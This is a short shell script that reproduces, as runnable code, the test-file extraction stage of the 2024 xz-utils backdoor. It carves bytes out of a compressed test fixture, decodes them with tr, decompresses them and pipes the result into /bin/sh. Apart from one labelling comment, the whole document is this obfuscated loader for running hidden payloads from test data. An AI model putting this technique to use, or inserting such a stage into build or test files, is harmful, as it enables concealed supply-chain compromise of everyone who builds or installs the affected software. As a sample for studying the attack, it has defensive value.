#!/bin/sh
# The test-file stage of the xz-utils backdoor (2024, build-to-host.m4):
# bytes cut out of a test file, translated, decompressed and run.
srcdir=.
export i="((head -c +1024 >/dev/null) && head -c +2048 && (head -c +1024 >/dev/null) && head -c +2048 && (head -c +1024 >/dev/null) && head -c +939)";(xz -dc $srcdir/tests/files/good-large_compressed.lzma|eval $i|tail -c +31233|tr "\114-\321\322-\377\35-\47\14-\34\0-\13\50-\113" "\0-\377")|xz -F raw --lzma1 -dc|/bin/sh
